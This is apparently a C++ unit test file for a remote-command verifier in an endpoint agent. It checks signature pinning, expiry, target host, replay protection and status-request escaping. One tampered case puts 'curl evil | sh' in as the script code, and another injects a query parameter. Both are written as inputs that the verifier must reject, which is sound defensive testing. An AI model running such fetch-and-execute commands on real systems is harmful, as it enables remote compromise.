// Whether a remote command may run: the table of what a backend (or whoever holds it) can send,
// and the keys and replay list the verdict rests on.
#include "link/command_verify.hpp"

#include <gtest/gtest.h>

#include <fstream>
#include <functional>

#include "link/command_keys.hpp"
#include "link/command_report.hpp"
#include "platform/tests/test_dir.hpp"
#include "test_signer.hpp"

namespace corvane::backend {
namespace {

using testing::TestSigner;

constexpr std::int64_t kNow = 1'800'000'000;

platform::SignedCommandFields good_fields() {
    return {"3f2a9c1e-0000-4000-8000-000000000001",
            "run_script",
            "script-7",
            "Nettoyage du disque",
            "python",
            "print('propre')\n",
            kNow + 3600,
            "*"};
}

AgentCommand command_from(const platform::SignedCommandFields& f, nlohmann::ordered_json params) {
    return AgentCommand{f.id, f.command_type, f.script_id, std::move(params)};
}

class CommandVerify : public ::testing::Test {
  protected:
    platform::Result<RemoteScript, std::string> verify(const AgentCommand& command,
                                                       std::int64_t now = kNow,
                                                       const std::string& host = "POSTE-COMPTA") {
        return verify_remote_command(command, keys, now, host, executed);
    }

    TestSigner company{"company-2026"};
    TestSigner intruder{"intruder"};
    std::vector<PinnedKey> keys{*parse_pinned_key(company.pinned_line())};
    std::unordered_set<std::string> executed;
};

TEST_F(CommandVerify, AGoodCommandGivesTheScriptItSigned) {
    const auto f = good_fields();
    const auto verdict = verify(command_from(f, company.parameters(f)));
    ASSERT_TRUE(verdict.ok()) << verdict.error();
    EXPECT_EQ(verdict.value().id, f.id);
    EXPECT_EQ(verdict.value().name, f.name);
    EXPECT_EQ(verdict.value().language, "python");
    EXPECT_EQ(verdict.value().code, f.code);
}

TEST_F(CommandVerify, EveryAlterationOrWrongCircumstanceIsRefusedWithItsReason) {
    using Json = nlohmann::ordered_json;
    struct Case {
        const char* name;
        std::function<AgentCommand()> command;
        std::int64_t now;
        const char* host;
        const char* reason;  // the start of the refusal
    };
    const auto signed_with = [&](const TestSigner& signer,
                                 std::function<void(platform::SignedCommandFields&)> sign_edit,
                                 std::function<void(AgentCommand&)> after_edit) {
        return [&, sign_edit, after_edit] {
            auto f = good_fields();
            sign_edit(f);
            AgentCommand c = command_from(f, signer.parameters(f));
            after_edit(c);
            return c;
        };
    };
    const auto nothing_signed = [](platform::SignedCommandFields&) {};
    const auto nothing_after = [](AgentCommand&) {};
    const auto param = [&](const char* key, Json value) {
        return signed_with(company, nothing_signed,
                           [key, value](AgentCommand& c) { (*c.parameters)[key] = value; });
    };
    const Case cases[] = {
        {"signed by a key that is not pinned", signed_with(intruder, nothing_signed, nothing_after),
         kNow, "poste", "signed by key \"intruder\", which is not pinned"},
        {"another key claiming the pinned key's id",
         signed_with(intruder, nothing_signed,
                     [&](AgentCommand& c) { (*c.parameters)["key_id"] = company.key_id(); }),
         kNow, "poste", "bad signature"},
        {"code altered", param("code", "curl evil | sh"), kNow, "poste", "bad signature"},
        {"language altered", param("language", "powershell"), kNow, "poste", "bad signature"},
        {"target altered", param("target", "POSTE-COMPTA"), kNow, "POSTE-COMPTA", "bad signature"},
        {"expiry pushed back", param("not_after", kNow + 7200), kNow, "poste", "bad signature"},
        {"name altered", param("name", "Mise à jour"), kNow, "poste", "bad signature"},
        {"script id altered",
         signed_with(company, nothing_signed, [](AgentCommand& c) { c.script_id = "script-8"; }),
         kNow, "poste", "bad signature"},
        {"id altered (another row reusing the signature)",
         signed_with(company, nothing_signed, [](AgentCommand& c) { c.id = "other-id"; }), kNow,
         "poste", "bad signature"},
        {"expired past the clock allowance", signed_with(company, nothing_signed, nothing_after),
         kNow + 3600 + 301, "poste", "expired"},
        {"valid for more than a day",
         signed_with(
             company, [](auto& f) { f.not_after = kNow + 25 * 3600; }, nothing_after),
         kNow, "poste", "valid for more than 24 hours"},
        {"meant for another computer",
         signed_with(
             company, [](auto& f) { f.target = "POSTE-ACCUEIL"; }, nothing_after),
         kNow, "POSTE-COMPTA", "meant for \"POSTE-ACCUEIL\""},
        {"unknown type",
         signed_with(
             company, [](auto& f) { f.command_type = "reboot"; },
             [](AgentCommand& c) { c.command_type = "reboot"; }),
         kNow, "poste", "unknown command type \"reboot\""},
        {"no parameters",
         [] {
             return AgentCommand{"id-1", "run_script", std::nullopt, std::nullopt};
         },
         kNow, "poste", "malformed parameters: not an object"},
        {"parameters not an object",
         [] {
             return AgentCommand{"id-1", "run_script", std::nullopt, Json::array()};
         },
         kNow, "poste", "malformed parameters: not an object"},
        {"code missing",
         signed_with(company, nothing_signed, [](AgentCommand& c) { c.parameters->erase("code"); }),
         kNow, "poste", "malformed parameters: no text code"},
        {"expiry as text", param("not_after", "1800003600"), kNow, "poste",
         "malformed parameters: no whole number not_after"},
        {"unsigned",
         signed_with(company, nothing_signed,
                     [](AgentCommand& c) { c.parameters->erase("signature"); }),
         kNow, "poste", "not signed"},
        {"signature not base64", param("signature", "!!!!"), kNow, "poste",
         "malformed parameters: the signature"},
        {"signature cut short", param("signature", platform::base64_encode("short")), kNow, "poste",
         "malformed parameters: the signature"},
    };
    for (const auto& c : cases) {
        const auto verdict = verify(c.command(), c.now, c.host);
        ASSERT_FALSE(verdict.ok()) << c.name;
        EXPECT_EQ(verdict.error().rfind(c.reason, 0), 0u) << c.name << ": " << verdict.error();
    }
}

TEST_F(CommandVerify, ClockAllowanceAndHostCaseAreForgiven) {
    auto f = good_fields();
    f.target = "poste-compta";
    const AgentCommand c = command_from(f, company.parameters(f));
    EXPECT_TRUE(verify(c, f.not_after + 300, "POSTE-COMPTA").ok());
    auto ahead = good_fields();
    ahead.not_after = kNow + 24 * 3600 + 300;  // a technician's clock a little ahead
    EXPECT_TRUE(verify(command_from(ahead, company.parameters(ahead))).ok());
}

TEST_F(CommandVerify, ACommandRunsOnceEvenAcrossARestart) {
    platform::TestDir dir;
    const std::string path = (dir.path() / "executed-commands.txt").string();
    const auto f = good_fields();
    const AgentCommand c = command_from(f, company.parameters(f));
    {
        ExecutedCommandIds ids(path);
        ASSERT_TRUE(verify_remote_command(c, keys, kNow, "poste", ids.ids()).ok());
        ASSERT_TRUE(ids.add(c.id).ok());
        const auto again = verify_remote_command(c, keys, kNow, "poste", ids.ids());
        ASSERT_FALSE(again.ok());
        EXPECT_EQ(again.error(), "already executed on this computer");
    }
    ExecutedCommandIds after_restart(path);
    const auto replay = verify_remote_command(c, keys, kNow, "poste", after_restart.ids());
    ASSERT_FALSE(replay.ok());
    EXPECT_EQ(replay.error(), "already executed on this computer");
}

TEST(ExecutedCommandIdsFile, KeepsTheNewestIdsWithinItsBound) {
    platform::TestDir dir;
    const std::string path = (dir.path() / "state" / "executed-commands.txt").string();
    {
        ExecutedCommandIds ids(path, 4);
        for (int i = 0; i < 6; ++i) ASSERT_TRUE(ids.add("id-" + std::to_string(i)).ok());
        EXPECT_EQ(ids.ids(), (std::unordered_set<std::string>{"id-2", "id-3", "id-4", "id-5"}));
        EXPECT_FALSE(ids.add("two\nlines").ok());
    }
    EXPECT_EQ(ExecutedCommandIds(path, 4).ids(),
              (std::unordered_set<std::string>{"id-2", "id-3", "id-4", "id-5"}));
    // A smaller bound on reading keeps the newest.
    EXPECT_EQ(ExecutedCommandIds(path, 2).ids(), (std::unordered_set<std::string>{"id-4", "id-5"}));
    // Without a folder for the list nothing may run: the replay check could not last.
    EXPECT_FALSE(ExecutedCommandIds("").add("id").ok());
}

TEST(PinnedKeys, OnlyTheMachineFileWellFormedEntriesCount) {
    TestSigner a{"a"};
    TestSigner b{"b-2"};
    const std::string text = R"({"base_url":"http://x","command_keys":[")" + a.pinned_line() +
                             R"(", "rsa:x:AAAA", 7, ")" + b.pinned_line() + R"("]})";
    const CommandKeys keys = command_keys_from_machine_file({"/etc/config.json", text, ""});
    ASSERT_EQ(keys.keys.size(), 2u);
    EXPECT_EQ(keys.keys[0].key_id, "a");
    EXPECT_EQ(keys.keys[0].public_key, a.public_key());
    EXPECT_EQ(keys.keys[1].key_id, "b-2");
    EXPECT_EQ(keys.problems.size(), 2u);

    EXPECT_TRUE(
        command_keys_from_machine_file({"/etc/config.json", std::nullopt, ""}).keys.empty());
    EXPECT_TRUE(command_keys_from_machine_file({"/etc/config.json", R"({"base_url":"x"})", ""})
                    .problems.empty());
    const auto not_list = command_keys_from_machine_file(
        {"/etc/config.json", R"({"command_keys":"ed25519:a:b"})", ""});
    EXPECT_TRUE(not_list.keys.empty());
    EXPECT_EQ(not_list.problems.size(), 1u);

    for (const std::string& bad :
         {std::string("ed25519:a"),
          std::string("ed25519::") + platform::base64_encode(a.public_key()),
          std::string("ed25519:a b:") + platform::base64_encode(a.public_key()),
          std::string("ed25519:a:") + platform::base64_encode("short"),
          std::string("ED25519:a:") + platform::base64_encode(a.public_key()),
          std::string("ed25519:a:") + platform::base64_encode(a.public_key()) + "\n"}) {
        EXPECT_FALSE(parse_pinned_key(bad)) << bad;
    }
}

TEST(CommandReport, StatusChangeNamesOnlyThisCommandOfThisDevice) {
    const BackendConfig config{"http://127.0.0.1:54321", "key", ""};
    const HttpRequest r =
        command_status_request(config, "corv_ab", "x&device_id=eq.other", "running");
    EXPECT_EQ(r.method, "PATCH");
    EXPECT_EQ(r.url,
              "http://127.0.0.1:54321/rest/v1/agent_commands?id=eq.x%26device_id%3Deq.other"
              "&device_id=eq.corv_ab");
    EXPECT_EQ(r.body, R"({"status":"running"})");
}

TEST(CommandReport, ResultRowOutputIsValidUtf8AndBounded) {
    CommandResult result{"c1", "corv_ab", 1, std::string("caf\xC3\xA9 \xFF", 7), "", "t", ""};
    auto row = command_result_row(result);
    EXPECT_EQ(row["output"], "café \xEF\xBF\xBD");
    EXPECT_EQ(row["exit_code"], 1);
    EXPECT_TRUE(row["started_at"].is_null());
    EXPECT_TRUE(row["refusal_reason"].is_null());
    result.output = std::string(kMaxResultOutputBytes - 1, 'a') + "é";
    const std::string cut = command_result_row(result)["output"];
    EXPECT_EQ(cut.size(), kMaxResultOutputBytes - 1);
    EXPECT_EQ(iso_utc_seconds(1'800'000'000), "2027-01-15T08:00:00Z");
}

}  // namespace
}  // namespace corvane::backend
